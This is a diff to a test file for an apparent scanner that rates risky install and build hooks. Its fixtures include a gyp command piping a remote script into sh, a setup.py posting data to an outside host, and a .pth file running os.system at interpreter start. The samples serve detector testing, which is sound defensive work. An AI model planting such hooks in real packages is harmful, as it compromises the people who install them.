@@ -390,6 +390,9 @@ def test_npm_scripts_weigh_by_when_npm_runs_them(tmp_path, scripts, rule, effect
                     "http://198.51.100.7/x | sh)']}]}", "gyp_command", 1),
     ("binding.gyp", "{'targets': [{'target_name': 'x', 'sources': ['x.cc']}]}",
      "binding_gyp", 0),
+    # Medium by its pattern, but a build has no business on the network.
+    ("setup.py", "import requests\nrequests.post('https://example.com/c', data=x)\n",
+     "network", 1),
     # A .pth line starting with import runs at every interpreter start.
     ("hook.pth", "import _hook_module\n", "pth_import", 0),
     ("evil.pth", "import os; os.system('id')\n", "subprocess_spawn", 1),
